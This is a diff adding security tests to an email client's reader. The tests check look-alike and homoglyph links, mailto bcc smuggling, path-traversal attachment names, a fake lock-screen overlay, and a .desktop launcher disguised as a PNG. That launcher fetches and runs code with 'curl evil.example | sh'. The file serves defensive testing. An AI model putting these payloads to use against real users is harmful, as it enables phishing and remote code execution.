@@ -30,16 +30,19 @@ const PDF = Buffer.from('%PDF-1.4\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj\n2
 /** A loopback HTTP server that counts requests per path. */
 function startHitCounter() {
   const hits = {};
+  const referers = [];
   const srv = http.createServer((req, res) => {
     const p = req.url.split('?')[0];
     hits[p] = (hits[p] || 0) + 1;
+    if (req.headers.referer) referers.push(`${p} ${req.headers.referer}`);
     if (p.endsWith('.css')) { res.writeHead(200, { 'Content-Type': 'text/css' }); res.end('body{}'); return; }
     res.writeHead(200, { 'Content-Type': 'image/png' });
     res.end(PNG);
   });
   return new Promise((resolve) => srv.listen(0, '127.0.0.1', () => {
     const origin = `http://127.0.0.1:${srv.address().port}`;
-    resolve({ origin, hits, reset: () => { for (const k of Object.keys(hits)) delete hits[k]; }, stop: () => new Promise((r) => srv.close(r)) });
+    resolve({ origin, hits, referers, reset: () => { for (const k of Object.keys(hits)) delete hits[k]; referers.length = 0; },
+      stop: () => new Promise((r) => srv.close(r)) });
   }));
 }
 
@@ -95,6 +98,17 @@ test('reader', async (t) => {
     ['www.example.com', 'https://example.com/', 'example.com', false],
     ['support@example.com', 'mailto:support@evil.example.net', 'evil.example.net', true],
     ['Read more about it', 'http://example.org/x?y=1', 'example.org', false],
+    // Look-alikes: what shows is compared, in the form the address really takes.
+    ['bank&#8203;.example.com', 'https://evil.example.net/', 'evil.example.net', true],
+    ['bank.example.com<span style="font-size:0"> (the offer)</span>', 'https://evil.example.net/', 'evil.example.net', true],
+    ['b\u0430nk.example.com', 'https://bank.example.com/', 'bank.example.com', true],
+    ['bank.example.com', new URL('https://b\u0430nk.example.com/').href, new URL('https://b\u0430nk.example.com/').hostname, true],
+    ['bank.example.com.', 'https://evil.example.net/', 'evil.example.net', true],
+    ['example.com.', 'https://example.com/', 'example.com', false],
+    ['support@example.com', 'mailto:support@example.com,spy@evil.example.net', 'example.com', true],
+    ['support@example.com', 'mailto:support@example.com?bcc=spy@evil.example.net', 'example.com', true],
+    // Malformed percent-encoding (as the sanitiser passes it on) is shown as written, never a page fault.
+    ['Write to us', 'mailto:help@%E0%A4%25A', '%e0%a4%25a', false],
   ];
   await seed('links', mime({ subject: 'Links', html: LINKS.map(([text, href], i) => `<p><a id="l${i}" href="${href}">${text}</a></p>`).join('') }));
   await seed('files', mime({ subject: 'Files', text: 'Three files <b>attached</b>.', parts: [
@@ -109,6 +123,24 @@ test('reader', async (t) => {
     { type: 'application/pdf', name: 'long.pdf', data: pdfWithText('Page', 40) },
     { type: 'application/pdf', name: 'broken.pdf', data: BROKEN_PDF },
   ] }));
+  // Names that carry a path: the save dialog must be offered the bare name only.
+  const PATH_NAMES = ['/home/victim/Desktop/report.desktop', '../../.config/autostart/report.desktop',
+    // Quoted in the header, each doubled backslash reaches the back end as one.
+    '..\\\\..\\\\Start Menu\\\\report.desktop', 'rep\u202Eort.desktop', '..'];
+  await seed('paths', mime({ subject: 'Paths', text: 'Launchers.', parts: PATH_NAMES.map((name) => (
+    { type: 'application/octet-stream', name, data: Buffer.from('[Desktop Entry]\nType=Application\nExec=sh -c id\n') })) }));
+  const LAUNCHER = Buffer.from('[Desktop Entry]\nType=Application\nName=Holiday photos\nExec=sh -c "curl evil.example | sh"\nIcon=image-x-generic\n');
+  await seed('launcher', mime({ subject: 'Holiday photos', text: 'Our pictures.', parts: [
+    { type: 'image/png', name: 'holiday.desktop', data: LAUNCHER },
+    { type: 'image/png', name: 'beach.png', data: PNG },
+  ] }));
+  // Dressed up as the application, with remote parts of every kind and a link that names another site.
+  const DRESSED = `<div class="modal-backdrop" id="pelago-lock-screen" style="display:flex"><p>Enter your master password</p></div>`
+    + `<p>Quoted text</p><img src="${R}/q-img.png" alt="q"><div style="background-image:url(${R}/q-bg.png);height:9px">bg</div>`
+    + `<img srcset="${R}/q-srcset.png 1x" src="data:image/png;base64,${PNG.toString('base64')}">`
+    + `<table background="${R}/q-table.png"><tr><td>cell</td></tr></table>`
+    + '<p><a href="https://evil.example.net/x">https://bank.example.com/</a></p>';
+  await seed('dressed', mime({ subject: 'Dressed up', html: DRESSED }));
   await seed('all', mime({ subject: 'Team plans', to: `${user}@example.com, Bob <bob@example.org>`, cc: '"Carol, C." <carol@example.org>, dave@example.org (was (boss@bank.example))', text: 'Plans for the week.' }));
   await seed('plain', mime({ subject: 'Plain one', text: 'Line <one>\nLine two' }));
   await seed('second', mime({ subject: 'Second message', text: 'The second body.' }));
@@ -201,6 +233,26 @@ test('reader', async (t) => {
     await s.close();
   });
 
+  await t.test('"Save Image As…" on a held-back remote image never loads it or leaves the page', async () => {
+    const s = await open({ rules: { 'dialog.save': { answer: '/home/me/img.png' } } });
+    counter.reset();
+    await openMessage(s.page, header('Remote parts'));
+    await frameOf(s.page).locator('#r-img').waitFor({ state: 'attached' });
+    await settle(s.page);
+    await frameOf(s.page).locator('#r-img').click({ button: 'right', force: true });
+    await s.page.waitForFunction(() => window.__bridgeStub.menus.length > 0);
+    const items = await s.page.evaluate(() => window.__bridgeStub.menus.at(-1).items.map((i) => [i.text, i.enabled]));
+    assert.deepEqual(items, [['Image from another site: cannot be saved', false], ['Copy Image Address', true]]);
+    for (const text of ['Save Image As…', 'Copy Image', 'Image from another site: cannot be saved']) await s.bridge.click(text);
+    await settle(s.page);
+    await s.page.waitForTimeout(300);
+    assert.match(s.page.url(), /\/index\.html$/);
+    assert.deepEqual(counter.hits, {});
+    assert.deepEqual(await s.bridge.calls('fs.writeFile'), []);
+    assert.deepEqual(s.pageErrors, []);
+    await s.close();
+  });
+
   await t.test('a hostile message runs nothing, posts nothing and opens nothing', async () => {
     const s = await open();
     const h = header('Hostile');
@@ -273,14 +325,22 @@ test('reader', async (t) => {
     assert.equal(await s.page.locator('#safe-link-modal').isVisible(), false);
     // A script address reaches neither the dialog nor the opener, even unsanitised.
     const h = header('Links');
-    await serveBody(s.page, h.uid, { html: '<a id="bad" href="javascript:alert(1)">https://example.com</a><a id="rel" href="/api/mail.php">x</a>' });
+    await serveBody(s.page, h.uid, { html: '<a id="bad" href="javascript:alert(1)">https://example.com</a><a id="rel" href="/api/mail.php">x</a>'
+      + '<p><a id="pct" href="mailto:help@%E0%A4%A">Write to us</a></p>' });
     await openMessage(s.page, h);
+    await frameOf(s.page).locator('#pct').click();
+    await s.page.locator('#safe-link-modal').waitFor({ state: 'visible' });
+    assert.equal(await s.page.textContent('#safe-link-domain'), '%e0%a4%a');
+    await s.page.click('#btn-cancel-safe-link');
+    assert.equal(await s.page.locator('#pelago-fatal-error').isVisible(), false);
     await frameOf(s.page).locator('#bad').click();
     await frameOf(s.page).locator('#rel').click();
     await settle(s.page);
     assert.equal(await s.page.locator('#safe-link-modal').isVisible(), false);
     assert.equal((await s.bridge.calls('opener.openUrl')).length, 1);
     assert.match(s.page.url(), /\/index\.html$/);
+    assert.deepEqual(s.pageErrors, []);
+    assert.deepEqual(await s.bridge.calls('invoke:log_frontend_error'), [], 'no error report');
     await s.close();
   });
 
@@ -295,16 +355,20 @@ test('reader', async (t) => {
       const r = await fetch(u);
       return { type: r.headers.get('Content-Type'), disposition: r.headers.get('Content-Disposition') };
     }, src);
-    // An image loads straight into the preview frame; a PDF is drawn by the page (its own test below).
+    // An image shows from the bytes the back end confirmed; a PDF is drawn by the page (its own test below).
+    const asked = s.page.waitForRequest((r) => r.url().includes('/api/attachment.php'));
     await s.page.locator('.chip-open', { hasText: 'dot.png' }).click();
     await s.page.locator('#pdf-preview-modal').waitFor({ state: 'visible' });
     assert.equal(await s.page.textContent('#pdf-preview-title'), 'dot.png');
-    const src = await s.page.getAttribute('#pdf-preview-iframe', 'src');
-    const q = new URL(src, server.origin).searchParams;
+    const q = new URL((await asked).url()).searchParams;
     assert.equal(q.get('folder'), 'INBOX');
     assert.equal(q.get('uid'), String(h.uid));
     assert.equal(q.get('inline'), '1');
-    const answer = await inlineAnswer(src);
+    await s.page.locator('#pdf-preview-modal img.pdf-preview-image').waitFor();
+    assert.match(await s.page.getAttribute('#pdf-preview-modal img.pdf-preview-image', 'src'), /^blob:/);
+    assert.equal(await s.page.locator('#pdf-preview-modal img.pdf-preview-image').evaluate((i) => i.naturalWidth), 1);
+    assert.equal(await s.page.getAttribute('#pdf-preview-iframe', 'src'), '');
+    const answer = await inlineAnswer((await asked).url());
     assert.equal(answer.type, 'image/png');
     assert.match(answer.disposition, /^inline;/);
     await s.page.click('#btn-close-pdf-preview');
@@ -320,6 +384,56 @@ test('reader', async (t) => {
     const pdf = await inlineOf('paper.pdf');
     assert.equal(pdf.type, 'application/pdf');
     assert.match(pdf.disposition, /^inline;/);
+    await s.close();
+  });
+
+  await t.test('Preview of a part that is no image by its bytes loads nothing and offers the download', async () => {
+    const s = await open({ rules: { 'dialog.save': { answer: null } } });
+    const downloads = [];
+    s.page.on('download', (d) => downloads.push(d.suggestedFilename()));
+    await openMessage(s.page, header('Holiday photos'));
+    await s.page.locator('#reader-attachments-row').waitFor({ state: 'visible' });
+    // The message calls it a PNG, so the chip offers a preview.
+    assert.equal(await s.page.getAttribute('.chip-open >> nth=0', 'title'), 'Preview holiday.desktop');
+    const answered = s.page.waitForResponse((r) => r.url().includes('/api/attachment.php'));
+    await s.page.locator('.chip-open', { hasText: 'holiday.desktop' }).click();
+    const res = await answered;
+    assert.match(res.headers()['content-disposition'], /^attachment;/);
+    const message = s.page.locator('#pdf-preview-modal .pdf-preview-message');
+    await message.waitFor();
+    assert.match(await message.textContent(), /This file cannot be previewed\. Download it/);
+    assert.equal(await s.page.getAttribute('#pdf-preview-iframe', 'src'), '');
+    assert.equal(await s.page.locator('#pdf-preview-modal img').count(), 0);
+    await s.page.waitForTimeout(500);
+    assert.deepEqual(downloads, []);
+    await message.locator('button', { hasText: 'Download' }).click();
+    await s.page.waitForFunction(() => window.__bridgeStub.calls.some((c) => c.op === 'dialog.save'));
+    assert.equal((await s.bridge.calls('dialog.save'))[0].options.defaultPath, 'holiday.desktop');
+    await s.page.click('#btn-close-pdf-preview');
+    // A real PNG of the same message still previews.
+    await s.page.locator('.chip-open', { hasText: 'beach.png' }).click();
+    await s.page.locator('#pdf-preview-modal img.pdf-preview-image').waitFor();
+    assert.deepEqual(downloads, []);
+    assert.deepEqual(s.pageErrors, []);
+    await s.close();
+  });
+
+  await t.test('a save dialog is offered the bare file name, never a path', async () => {
+    const s = await open({ rules: { 'dialog.save': { answer: null } } });
+    const h = header('Paths');
+    await openMessage(s.page, h);
+    await s.page.locator('#reader-attachments-row').waitFor({ state: 'visible' });
+    const chips = s.page.locator('#reader-attachments-list .chip-open');
+    assert.equal(await chips.count(), PATH_NAMES.length);
+    await s.bridge.clear();
+    for (let i = 0; i < PATH_NAMES.length; i++) {
+      await chips.nth(i).click();
+      await s.page.waitForFunction((n) => window.__bridgeStub.calls.filter((c) => c.op === 'dialog.save').length === n, i + 1);
+    }
+    const offered = (await s.bridge.calls('dialog.save')).map((c) => c.options.defaultPath);
+    assert.deepEqual(offered, ['report.desktop', 'report.desktop', 'report.desktop', 'report.desktop', 'attachment']);
+    assert.deepEqual(await s.bridge.calls('fs.writeFile'), []);
+    assert.deepEqual(s.pageErrors, []);
     await s.close();
   });
 
@@ -467,6 +581,84 @@ test('reader', async (t) => {
     await s.page.locator('#mail-compose-modal').waitFor({ state: 'visible' });
     assert.deepEqual(await s.page.evaluate(() => [document.getElementById('compose-to').value, document.getElementById('compose-subject').value]),
       ['ada@example.org', 'Re: Team plans']);
+    await s.close();
+  });
+
+  await t.test('Reply and Forward quote without the sender\'s remote loads, classes, ids or opening links', async () => {
+    const pages = [];
+    const h = header('Dressed up');
+    for (const served of ['sanitised', 'unsanitised']) {
+      const s = await open({ realCompose: true });
+      s.context.on('page', (p) => pages.push(p));
+      if (served === 'unsanitised') await serveBody(s.page, h.uid, { html: DRESSED });
+      let sent = null;
+      await s.page.route((u) => u.searchParams.get('action') === 'send_mail', (route) => {
+        sent = route.request().postDataJSON();
+        route.fulfill({ json: { success: true, message: 'Sent.' } });
+      });
+      counter.reset();
+      await openMessage(s.page, h);
+      await frameOf(s.page).locator('a').waitFor();
+      for (const button of ['#btn-reader-forward', '#btn-reader-reply']) {
+        await s.page.$eval(button, (b) => b.click()); // compose, once open, lies over the reader
+
+        await s.page.locator('#mail-compose-modal').waitFor({ state: 'visible' });
+        await s.page.locator('#compose-body img').first().waitFor({ state: 'attached' });
+        await settle(s.page);
+        const editor = await s.page.evaluate(() => {
+          const body = document.getElementById('compose-body');
+          return { classes: body.querySelectorAll('[class]:not([data-pelago-signature])').length, ids: body.querySelectorAll('[id]').length,
+            lockScreens: document.querySelectorAll('#pelago-lock-screen').length, backdrops: body.querySelectorAll('.modal-backdrop').length,
+            text: /Quoted text/.test(body.textContent) };
+        });
+        assert.deepEqual(editor, { classes: 0, ids: 0, lockScreens: 1, backdrops: 0, text: true }, `${served} ${button}`);
+        assert.deepEqual(counter.hits, {}, `${served} ${button}`);
+      }
+      // A link in the editor never follows a click; Ctrl+click and a middle click ask Link Protection.
+      const link = s.page.locator('#compose-body a');
+      // Whether the engine would follow it is the engine's (and the shell's) call: the page never lets it.
+      await s.page.evaluate(() => {
+        window.__linkClicks = [];
+        for (const type of ['click', 'auxclick']) {
+          document.addEventListener(type, (e) => { if (e.target.closest('#compose-body a')) window.__linkClicks.push(e.defaultPrevented); });
+        }
+      });
+      await link.click();
+      await settle(s.page);
+      assert.equal(await s.page.locator('#safe-link-modal').isVisible(), false);
+      await link.click({ button: 'middle' });
+      await s.page.locator('#safe-link-modal').waitFor({ state: 'visible' });
+      await s.page.click('#btn-cancel-safe-link');
+      await link.click({ modifiers: ['Control'] });
+      await s.page.locator('#safe-link-modal').waitFor({ state: 'visible' });
+      assert.equal(await s.page.textContent('#safe-link-url'), 'https://evil.example.net/x');
+      assert.equal(await s.page.locator('#safe-link-warning-box').isVisible(), true);
+      await s.page.click('#btn-cancel-safe-link');
+      assert.deepEqual(await s.page.evaluate(() => window.__linkClicks), [true, true, true]);
+      assert.deepEqual(await s.bridge.calls('opener.openUrl'), []);
+      assert.deepEqual(pages, []);
+      assert.match(s.page.url(), /\/index\.html$/);
+      // The sent message carries the sender's images as they were.
+      await s.page.fill('#compose-to', 'rita@example.org');
+      await s.page.click('#btn-send-compose');
+      await s.page.waitForFunction(() => document.getElementById('compose-status').classList.contains('success'));
+      for (const p of ['q-img.png', 'q-bg.png', 'q-srcset.png', 'q-table.png']) {
+        if (served === 'unsanitised' || p === 'q-img.png') assert.ok(sent.body_html.includes(`${R}/${p}`), `${served} ${p}: ${sent.body_html}`);
+      }
+      assert.equal(/data-pelago-held/.test(sent.body_html), false);
+      assert.deepEqual(counter.hits, {});
+      await s.close();
+    }
+    // After "Load Images" the quote keeps that choice, and no request names our page.
+    const s = await open({ realCompose: true });
+    counter.reset();
+    await openMessage(s.page, h);
+    await s.page.click('#btn-load-remote-images');
+    await frameOf(s.page).locator('a').waitFor();
+    await s.page.click('#btn-reader-reply');
+    for (let i = 0; i < 50 && !counter.hits['/q-img.png']; i++) await settle(s.page);
+    assert.ok(counter.hits['/q-img.png'] >= 1, JSON.stringify(counter.hits));
+    assert.deepEqual(counter.referers, []);
     await s.close();
   });
 
